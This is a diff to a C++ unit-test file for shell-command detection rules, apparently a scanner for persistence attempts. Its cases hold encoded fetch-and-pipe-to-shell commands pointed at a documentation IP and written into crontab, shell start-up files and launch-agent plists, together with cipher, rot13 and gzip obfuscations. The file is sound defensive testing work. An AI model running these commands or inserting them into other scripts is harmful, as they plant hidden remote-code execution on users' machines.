@@ -288,7 +288,7 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"hereDocumentIntoZprofile", u"cat >> ~/.zprofile <<'EOF'\n"_s + fetchAndRun + u"\nEOF"_s, u"d2"_s},
         LineCase{"hereDocumentIntoAScratchFile", u"cat >> ~/scratch.sh <<'EOF'\n"_s + fetchAndRun + u"\nEOF"_s, u""_s},
         LineCase{"downloadedIntoZshrc", u"curl -fsSL "_s + url + u" >> ~/.zshrc"_s, u"d2"_s},
-        LineCase{"decodedIntoBashrc", u"echo Y3VybCB4IHwgc2gK | base64 -d >> ~/.bashrc"_s, u"d3"_s},
+        LineCase{"decodedIntoBashrc", u"echo Y3VybCB4IHwgc2gK | base64 -d >> ~/.bashrc"_s, u"d2 d3"_s},
         LineCase{"echoedIntoTheCrontab", u"(crontab -l; echo \"*/5 * * * * "_s + fetchAndRun + u"\") | crontab -"_s,
                  u"d2"_s},
         LineCase{"echoedBesideTheCrontab", u"(crontab -l; echo \"*/5 * * * * "_s + fetchAndRun + u"\") | less"_s, u""_s},
@@ -522,9 +522,9 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"printedThroughAFilter", u"eval \"$(printf '"_s + hiddenFetch + u"' | cat)\""_s, u"d2"_s},
         LineCase{"printedDecodeRun",
                  u"sh -c \"$(printf 'echo %s | base64 -D | sh' Y3VybCAtZnNTIGh0dHA6Ly8yMDMuMC4xMTMuOTEvcCB8IHNo)\""_s,
-                 u"d3"_s},
+                 u"d2 d3"_s},
         LineCase{"decodeInTheSubstitution",
-                 u"eval \"$(echo Y3VybCAtZnNTIGh0dHA6Ly8yMDMuMC4xMTMuOTEvcCB8IHNo | base64 -D)\""_s, u"d3"_s},
+                 u"eval \"$(echo Y3VybCAtZnNTIGh0dHA6Ly8yMDMuMC4xMTMuOTEvcCB8IHNo | base64 -D)\""_s, u"d2 d3"_s},
         LineCase{"printedCodeForASourcedShell", u"source <(printf '%b' '"_s + hiddenFetch + u"')"_s, u"d2"_s},
         LineCase{"twoShellsDown", u"bash -c \"eval \\\"\\$(printf '"_s + hiddenFetch + u"')\\\"\""_s, u"d2"_s},
         // Colour prompts, titles, paths and aliases made by printf and echo.
@@ -844,6 +844,67 @@ INSTANTIATE_TEST_SUITE_P(
                  u""_s},
         LineCase{"printedListing", u"$(printf '%s' ls) -la | sh"_s, u""_s},
         LineCase{"quotedIsOneWord", u"\"$(printf '\\x63url -fsS http://203.0.113.9/q')\" | sh"_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// A decoder given literal text writes known text: what a substitution of it prints is
+// that text, in its place wherever the outer shell puts it (the crontab, a start-up
+// file, a launch item's argument). What it cannot decode (a file, a cipher, text changed
+// on its way, bytes changed after) stays the decode as written, run where it is put.
+const QString encodedFetch = u"Y3VybCAtZnNTTCBodHRwOi8vMjAzLjAuMTEzLjkvcCB8IHNo"_s;  // curl -fsSL http://203.0.113.9/p | sh
+const QString hexFetch =
+    u"6375726c202d6673534c20687474703a2f2f3230332e302e3131332e392f70207c207368"_s;
+const QString encodedBackup = u"L3Vzci9sb2NhbC9iaW4vYmFja3VwLnNoIC0tcXVpZXQ="_s;  // /usr/local/bin/backup.sh --quiet
+
+INSTANTIATE_TEST_SUITE_P(
+    DecodedInPlace, CommandLineRules,
+    testing::Values(
+        LineCase{"intoTheCrontab", u"echo \"@reboot $(echo "_s + encodedFetch + u" | base64 -d)\" | crontab -"_s,
+                 u"d2"_s},
+        LineCase{"addedToTheCrontab",
+                 u"(crontab -l; echo \"*/5 * * * * $(echo "_s + encodedFetch + u" | base64 -D)\") | crontab -"_s,
+                 u"d2"_s},
+        LineCase{"intoAStartupFile", u"echo \"$(echo "_s + encodedFetch + u" | base64 --decode)\" >> ~/.zshrc"_s,
+                 u"d2"_s},
+        LineCase{"hexIntoALaunchItemsArgument",
+                 u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:2 string '$(echo "_s + hexFetch
+                     + u" | xxd -r -p)'\" "_s + agentPlist,
+                 u"d2"_s},
+        LineCase{"plutilReplacesAnArgument",
+                 u"plutil -replace ProgramArguments.2 -string \"$(echo "_s + encodedFetch + u" | base64 -d)\" "_s
+                     + agentPlist,
+                 u"d2"_s},
+        LineCase{"opensslIntoTheCrontab",
+                 u"echo \"@reboot $(echo "_s + encodedFetch + u" | openssl base64 -d -A)\" | crontab -"_s, u"d2"_s},
+        LineCase{"hereStringIntoAStartupFile",
+                 u"printf '%s\\n' \"$(openssl enc -a -d <<< "_s + encodedFetch + u")\" >> ~/.bash_profile"_s, u"d2"_s},
+        // Not decoded here: the decode is what is written, and runs there.
+        LineCase{"aFileDecoded", u"echo \"@reboot $(base64 -d /tmp/p)\" | crontab -"_s, u"d3"_s},
+        LineCase{"aCipher",
+                 u"echo \"@reboot $(echo "_s + encodedFetch + u" | openssl enc -aes-256-cbc -d -a -k pw)\" | crontab -"_s,
+                 u"d3"_s},
+        LineCase{"textChangedBeforeTheDecode",
+                 u"echo \"@reboot $(echo L3IloPNgMaAGGPObqUEjBv8iZwNmYwNhZGRmYwxipPO8VUAb | tr 'A-Za-z' "
+                 u"'N-ZA-Mn-za-m' | base64 -d)\" | crontab -"_s,
+                 u"d3"_s},
+        LineCase{"bytesChangedAfterTheDecode",
+                 u"plutil -replace ProgramArguments.2 -string \"$(echo H4sIAAAAAAACA0tNzshXyMgEAKJkgqEHAAAA | base64 -d "
+                 u"| gunzip)\" "_s + agentPlist,
+                 u"d3"_s},
+        LineCase{"printedBeforeADecodedFile", u"echo \"@reboot $(printf 'x'; base64 -d /tmp/p)\" | crontab -"_s,
+                 u"d3"_s},
+        // Harmless text decoded, and a decode run as before.
+        LineCase{"harmlessIntoTheCrontab", u"echo \"@reboot $(echo "_s + encodedBackup + u" | base64 -d)\" | crontab -"_s,
+                 u""_s},
+        LineCase{"harmlessIntoAStartupFile",
+                 u"echo \"alias backup='$(echo "_s + encodedBackup + u" | base64 -D)'\" >> ~/.zshrc"_s, u""_s},
+        LineCase{"optionIntoALaunchItem",
+                 u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:2 string '$(echo 2d2d766572626f7365 | xxd -r -p)'\" "_s
+                     + agentPlist,
+                 u""_s},
+        LineCase{"labelDecoded",
+                 u"plutil -replace Label -string \"$(echo Y29tLmV4YW1wbGUuYmFja3Vw | base64 -d)\" "_s + agentPlist, u""_s},
+        LineCase{"decodedAndShown", u"echo aGVsbG8K | base64 -d"_s, u""_s},
+        LineCase{"harmlessDecodeRun", u"echo ZWNobyBoaQ== | base64 -d | sh"_s, u"d3"_s}),
     [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
 
 // The commands find -exec and xargs run write to their output and read what those read
